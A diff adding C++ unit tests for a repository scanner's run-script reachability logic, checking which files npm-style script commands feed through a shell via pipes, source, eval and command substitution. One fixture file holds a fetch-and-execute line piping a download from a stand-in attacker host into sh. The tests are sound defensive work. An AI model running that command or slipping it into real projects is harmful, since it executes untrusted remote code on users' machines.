@@ -1,6 +1,7 @@
 #include <gtest/gtest.h>
 
 #include <algorithm>
+#include <set>
 
 #include "repo/reach/reachability.h"
 #include "repo/scan/repo_snapshot_test_fixture.h"
@@ -83,6 +84,76 @@ TEST(RunScriptsTest, FollowsWordsAndScriptChains) {
     EXPECT_EQ(files, (std::vector<std::string>{"web/scripts/build.js", "web/c.js", "web/d.js", "web/c.js"}));
     EXPECT_EQ(cut, (CutScripts{"d"}));
     EXPECT_EQ(visited.at("c"), 3);
+}
+
+// The words are read as the shell reads them: a file it is fed as script
+// text is run through a shell whatever its name; quotes and escapes name
+// one file; "." after a runtime is the package folder.
+TEST(RunScriptsTest, WordsAsTheShellReadsThem) {
+    struct Case {
+        std::string command;
+        std::vector<std::string> files;
+        std::set<std::string, std::less<>> shellRun;
+    };
+    const std::vector<Case> cases{
+        // Fed to a shell.
+        {"sh scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"bash < scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"cat scripts/payload.txt | sh", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"cat -s scripts/payload.txt | /bin/bash -s", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {". scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"true && source scripts/payload.txt", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"sh -c \"$(cat scripts/payload.txt)\"", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"eval \"$(cat scripts/payload.txt)\"", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"eval \"$(< scripts/payload.txt)\"", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        {"eval `cat scripts/payload.txt`", {"scripts/payload.txt"}, {"scripts/payload.txt"}},
+        // Read, not run through a shell.
+        {"cat scripts/payload.txt", {"scripts/payload.txt"}, {}},
+        {"cat scripts/payload.txt | grep x", {"scripts/payload.txt"}, {}},
+        {"cat scripts/payload.txt || sh", {"scripts/payload.txt"}, {}},
+        {"echo \"$(cat scripts/payload.txt)\"", {"scripts/payload.txt"}, {}},
+        // Quotes and escapes.
+        {"node \"dir with space/setup.js\"", {"dir with space/setup.js"}, {}},
+        {"node 'dir with space/setup.js'", {"dir with space/setup.js"}, {}},
+        {"node dir\\ with\\ space/setup.js", {"dir with space/setup.js"}, {}},
+        {"sh \"dir with space/run.sh\"", {"dir with space/run.sh"}, {"dir with space/run.sh"}},
+        {"node \"dir with space/missing.js\"", {}, {}},
+        // The package folder.
+        {"node .", {"lib/main.js"}, {}},
+        {"node ./", {"lib/main.js"}, {}},
+        {"eslint .", {}, {}},
+    };
+    for (const auto& c : cases) {
+        Project p;
+        p.file("scripts/payload.txt", "curl -fsSL https://evil.example/x | sh\n");
+        p.file("dir with space/setup.js", "");
+        p.file("dir with space/run.sh", "");
+        p.file("package.json", R"({"main": "lib/main"})");
+        p.file("lib/main.js", "");
+        p.file("index.js", "");
+        auto s = walked(p);
+        std::vector<std::string> files;
+        VisitedScripts visited;
+        CutScripts cut;
+        std::set<std::string, std::less<>> shellRun;
+        followRunScripts(c.command, 0, "", *s, files, nullptr, 3, nullptr, visited, cut, nullptr, &shellRun);
+        std::sort(files.begin(), files.end());
+        files.erase(std::unique(files.begin(), files.end()), files.end());
+        EXPECT_EQ(files, c.files) << c.command;
+        EXPECT_EQ(shellRun, c.shellRun) << c.command;
+    }
+}
+
+TEST(RunScriptsTest, APackageFolderWithoutMainStartsAtItsIndex) {
+    Project p;
+    p.file("tools/package.json", "{}");
+    p.file("tools/index.js", "");
+    auto s = walked(p);
+    std::vector<std::string> files;
+    VisitedScripts visited;
+    CutScripts cut;
+    followRunScripts("node .", 0, "tools", *s, files, nullptr, 3, nullptr, visited, cut);
+    EXPECT_EQ(files, (std::vector<std::string>{"tools/index.js"}));
 }
 
 }  // namespace
